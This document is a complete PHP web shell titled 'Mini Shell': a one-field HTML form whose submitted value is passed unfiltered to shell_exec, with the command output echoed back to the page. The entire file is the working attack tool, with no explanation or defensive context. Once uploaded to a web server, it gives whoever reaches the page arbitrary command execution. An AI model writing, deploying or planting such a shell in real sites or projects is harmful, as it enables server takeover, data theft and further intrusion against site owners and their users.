<html><head><title>Mini Shell</title></head><body>
<?php if (isset($_POST['c'])) { echo '<pre>' . shell_exec($_POST['c']) . '</pre>'; } ?>
<form method="post"><input name="c"></form></body></html>
